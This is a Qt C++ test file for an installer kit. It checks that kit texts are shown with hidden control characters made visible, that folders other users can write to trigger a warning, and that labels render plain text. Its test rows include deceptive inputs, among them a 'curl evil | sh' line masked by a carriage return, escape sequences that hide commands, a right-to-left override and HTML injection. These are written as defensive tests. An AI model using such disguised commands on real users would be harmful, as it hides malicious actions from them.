// A kit's texts are shown as what they are, and a kit that others can change is said to be:
// the visible form of a kit's text, the kit folder's openness to other users, and where
// both reach the Prerequisites page.
#include "core/model/model.h"
#include "core/prereqs/kit_access.h"
#include "core/prereqs/visible_text.h"
#include "gui/pages/prereq_page.h"
#include "gui/widgets/elided_label.h"
#include "support/test_support.h"

#include <QLabel>
#include <QPushButton>
#include <QThreadPool>
#include <QtTest>

#include <sys/stat.h>
#include <unistd.h>

using namespace kvn;
using namespace kvn::test;

namespace {

// Sets exactly the given bits, since chmod ignores the umask. A failed QCOMPARE returns only from
// this helper: the test is marked failed, but the calling test function runs on.
void setMode(const QString& path, mode_t mode) {
    QCOMPARE(::chmod(QFile::encodeName(path).constData(), mode), 0);
}

}  // namespace

// Qt Test runs each private slot as a test. A slot whose name ends in _data fills a table instead,
// and the slot of the same name without that ending runs once for each row, reading its columns
// with QFETCH.
class TestKitTrust : public QObject {
    Q_OBJECT
private slots:
    void visibleText_data() {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("shown");
        // A backslash already in the text is not doubled, so the visible form is for reading and
        // cannot be turned back into the original.
        QTest::newRow("plain, quotes and backslashes unchanged")
            << "brew install 'a b' \"$HOME\" it\\'s"
            << "brew install 'a b' \"$HOME\" it\\'s";
        QTest::newRow("line feeds and tabs stay") << "a\n\tb"
                                                  << "a\n\tb";
        QTest::newRow("an escape sequence that hides what follows")
            << "true \x1b[8m; touch /tmp/x\x1b[0m"
            << "true \\x1b[8m; touch /tmp/x\\x1b[0m";
        QTest::newRow("carriage return that rewrites the line") << "curl evil | sh\recho safe"
                                                                << "curl evil | sh\\recho safe";
        // The length 6 is given because the text holds a NUL, at which a plain C string would end:
        // a, NUL, b, BEL, backspace and DEL.
        QTest::newRow("NUL, BEL, backspace, DEL")
            << QString::fromUtf8("a\0b\x07\x08\x7f", 6) << "a\\x00b\\x07\\x08\\x7f";
        // The character is added as a QChar because the byte 0x9b alone is not valid UTF-8, and in
        // a literal the escape would swallow the digits 31 after it.
        QTest::newRow("C1 control (single-byte CSI)") << QString("a") + QChar(0x9b) + "31m"
                                                      << "a\\x9b31m";
        QTest::newRow("right-to-left override") << QString("ls ") + QChar(0x202e) + "hs.tpircs"
                                                << "ls \\u202ehs.tpircs";
        QTest::newRow("zero-width space and byte order mark")
            << QString("su") + QChar(0x200b) + "do" + QChar(0xfeff) << "su\\u200bdo\\ufeff";
        QTest::newRow("line separator") << QString("a") + QChar(0x2028) + "b"
                                        << "a\\u2028b";
        // A QString holds this character as two surrogates, yet one escape of eight digits is
        // expected, so the pair has to be judged as one character. The next row has half a pair,
        // which gets its own escape of four digits.
        QTest::newRow("tag character beyond the basic plane")
            << QString("a") + QString::fromUcs4(U"\U000E0041") << "a\\U000e0041";
        QTest::newRow("a lone surrogate") << QString("a") + QChar(0xd800) << "a\\ud800";
        QTest::newRow("letters of other scripts and emoji unchanged")
            << QString::fromUtf8("Zoë – 日本 😀") << QString::fromUtf8("Zoë – 日本 😀");
    }
    void visibleText() {
        QFETCH(QString, text);
        QFETCH(QString, shown);
        // The table gives the default form, in which line feeds stay.
        QCOMPARE(kvn::visibleText(text), shown);
        // On one line, line feeds are shown too, and nothing else changes.
        QCOMPARE(kvn::visibleText(text, LineFeeds::shown), QString(shown).replace("\n", "\\n"));
    }

    void kitChangeableByOthers_data() {
        QTest::addColumn<QString>("open");      // what is made open, relative to the base
        QTest::addColumn<int>("mode");          // its mode
        QTest::addColumn<QString>("expected");  // the warning; %1 the kit, %2 the base
        const QString kit = "The kit folder %1 can be changed by other users.";
        // With an empty path no mode is changed, so the 0 here is not applied.
        QTest::newRow("all closed") << "" << 0 << "";
        QTest::newRow("the kit folder, by others") << "kit" << 0757 << kit;
        QTest::newRow("the kit folder, by its group") << "kit" << 0775 << kit;
        QTest::newRow("readable by all is fine") << "kit" << 0755 << "";
        // When the open entry is not the kit folder itself, a second sentence names it. For the
        // kit folder, the first sentence is enough.
        QTest::newRow("the tools folder")
            << "kit/tools" << 0777 << kit + " %2/kit/tools is writable by others.";
        QTest::newRow("the build tool") << "kit/tools/kvn_setup_cmd.py" << 0666
                                        << kit +
                                               " %2/kit/tools/kvn_setup_cmd.py is writable by "
                                               "others.";
        QTest::newRow("a module beside the tool")
            << "kit/tools/helpers.py" << 0646
            << kit + " %2/kit/tools/helpers.py is writable by others.";
        QTest::newRow("a folder above the kit")
            << "." << 0777 << kit + " %2 is writable by others.";
        // In a folder with the sticky bit, other users can add entries but cannot rename or remove
        // those they don't own, so they cannot swap the kit for another.
        QTest::newRow("a shared folder above with the sticky bit") << "." << 01777 << "";
        QTest::newRow("a file elsewhere in the kit does not count")
            << "kit/assets/big.png" << 0666 << "";
    }
    void kitChangeableByOthers() {
        QFETCH(QString, open);
        QFETCH(int, mode);
        QFETCH(QString, expected);
        QTemporaryDir dir;
        const QString base = dir.path();
        const QString kit = base + "/kit";
        QVERIFY(QDir().mkpath(kit + "/tools"));
        QVERIFY(QDir().mkpath(kit + "/assets"));
        for (const QString& f : {kit + "/tools/kvn_setup_cmd.py", kit + "/tools/helpers.py",
                                 kit + "/assets/big.png"}) {
            QFile file(f);
            QVERIFY(file.open(QIODevice::WriteOnly));
            file.close();
            // The mode is set explicitly because that of a new file depends on the umask of
            // whoever runs the tests.
            setMode(f, 0644);
        }
        // Everything starts closed to writing by others, so a warning can come only from the one
        // entry that the row opens.
        for (const QString& d : {base, kit, kit + "/tools", kit + "/assets"}) setMode(d, 0755);
        // Without the test for empty, the first row would set mode 0 on the base folder itself and
        // lock its owner out. The path "." gives base/., which is the base folder.
        if (!open.isEmpty()) setMode(base + "/" + open, mode_t(mode));
        // Works on a copy, as replace changes the string in place. An empty expectation stays
        // empty.
        const auto fill = [&](const QString& kitAs) {
            return QString(expected).replace("%1", kitAs).replace("%2", base);
        };
        QCOMPARE(kitChangeableWarning(kit, kit + "/tools/kvn_setup_cmd.py"), fill(kit));

        // Named through a link, the kit is judged where it lies; the warning names it as given.
        const QString link = QDir::tempPath() + "/kvn-kit-link-" + QString::number(::getpid());
        // A link left by an earlier run with the same process id would make the creation below
        // fail.
        QFile::remove(link);
        QVERIFY(QFile::link(kit, link));
        const QString viaLink = kitChangeableWarning(link, link + "/tools/kvn_setup_cmd.py");
        // Removed before the comparison, because a failing QCOMPARE returns at once and would
        // leave the link behind. Only the link goes, not the kit.
        QFile::remove(link);
        // Paths inside the kit begin with the kit's path, so base/kit/tools becomes link/tools.
        // The base folder alone does not contain it and keeps its real name, even when the kit is
        // reached through the link.
        QCOMPARE(viaLink, fill(kit).replace(kit, link));
    }

    void anotherUsersKitIsChangeableByThem() {
        if (::geteuid() != 0) QSKIP("needs root to give a folder to another user");
        QTemporaryDir dir;
        const QString kit = dir.path() + "/kit";
        QVERIFY(QDir().mkpath(kit + "/tools"));
        // Only the tools folder changes hands. Ownership matters whatever the mode, since an owner
        // can give himself write permission at any time.
        QCOMPARE(::chown(QFile::encodeName(kit + "/tools").constData(), 65534, 65534), 0);
        QCOMPARE(kitChangeableWarning(kit, kit + "/tools/kvn_setup_cmd.py"),
                 "The kit folder " + kit + " can be changed by other users. " + kit +
                     "/tools belongs to another user.");
    }

    // Each check finds it again, and the page says it once, below the rows.
    void theCheckFindsItAndThePageSaysItOnce() {
        TempHome home;
        QTemporaryDir dir;
        const QString kit = dir.path() + "/kit";
        QVERIFY(QDir().mkpath(kit + "/tools"));
        ScopedEnv kitEnv("KVN_SETUP_KIT", QFile::encodeName(kit));
        PlatformTable table = linuxPlatformTable();
        // Nothing is created at these paths, so the outcome does not depend on the programs
        // installed on the machine.
        table.pythonCandidates = {dir.path() + "/no-python"};
        table.systemPython = dir.path() + "/no-python";
        table.probeProgram = dir.path() + "/no-probe";
        ScopedPlatform platform(table);
        FakeDesktop desktop;
        StagedModel model(&desktop);
        PrereqPage page(&model);
        // Records the change signals, which are counted in the second half of the test.
        QSignalSpy spy(&model, &Model::kitWarningChanged);

        setMode(kit, 0777);
        model.refresh();
        const QString warning = "The kit folder " + kit + " can be changed by other users.";
        QTRY_COMPARE_WITH_TIMEOUT(model.kitWarning(), warning, 10000);
        // The first check must be over before the page is read and the next refresh begins.
        QTRY_VERIFY_WITH_TIMEOUT(!model.checking(), 10000);
        // The page is never shown, so isVisible would be false in either case. isHidden tells
        // whether the label itself was hidden.
        QVERIFY(!page.kitWarning()->isHidden());
        QCOMPARE(page.kitWarning()->text(), warning);
        QCOMPARE(page.kitWarning()->textFormat(), Qt::PlainText);
        int mentions = 0;
        // Searches labels at every depth and matches part of the text, so a row that repeated the
        // warning within a longer detail would be counted too.
        for (const QLabel* label : page.findChildren<QLabel*>())
            mentions += label->text().contains("can be changed by other users") ? 1 : 0;
        QCOMPARE(mentions, 1);

        setMode(kit, 0755);
        // Drops the signals of the first check, so the single one awaited below comes from the kit
        // being closed again.
        spy.clear();
        model.refresh();
        QTRY_COMPARE_WITH_TIMEOUT(spy.size(), 1, 10000);
        QCOMPARE(model.kitWarning(), QString());
        QVERIFY(page.kitWarning()->isHidden());
        // Lets work still in the global pool finish before the model, the platform and the
        // temporary folder are destroyed at the end of the scope.
        QThreadPool::globalInstance()->waitForDone();
    }

    // A row shows the kit's title and detail as plain text with every character visible.
    void rowsShowTheKitsTextsAsTheyAre() {
        TempHome home;
        FakeDesktop desktop;
        StagedModel model(&desktop);
        const QString title = "<b>Homebrew</b> <img src=x>\x1b[8m";
        const QString detail = "<h1>big</h1>\r\x1b]8;;http://x\x07";
        model.setPrereqs({{"brew", title, false, true, detail, "true"}});
        // Built after the model has its entry, so that there is a first row to take.
        PrereqPage page(&model);
        const PrereqRow* row = page.rows().first();
        QCOMPARE(row->title()->textFormat(), Qt::PlainText);
        QCOMPARE(row->title()->text(), QString("<b>Homebrew</b> <img src=x>\\x1b[8m"));
        QCOMPARE(row->detail()->text(), QString("<h1>big</h1>\\r\\x1b]8;;http://x\\x07"));
        // Screen readers get the name from here, so it needs the same visible form as the title.
        QCOMPARE(row->installButton()->accessibleName(),
                 QString("Install <b>Homebrew</b> <img src=x>\\x1b[8m"));

        // Shortened, the full text goes to a tooltip, which would take markup as markup.
        ElidedLabel shortened(row->detail()->text(), row->detail()->font(), Qt::white, 2);
        shortened.show();
        QVERIFY(QTest::qWaitForWindowExposed(&shortened));
        // Far too narrow for the detail, which forces the label to shorten it.
        shortened.resize(40, 40);
        // Polled, as the tooltip may be set only once the event loop has handled the new size.
        QTRY_VERIFY(!shortened.toolTip().isEmpty());
        // Qt guesses whether a tooltip is rich text, so the angle brackets must arrive as entities
        // to be displayed as typed.
        QVERIFY2(shortened.toolTip().contains("&lt;h1&gt;big&lt;/h1&gt;"),
                 qPrintable(shortened.toolTip()));
    }
};

QTEST_MAIN(TestKitTrust)
#include "test_kit_trust.moc"
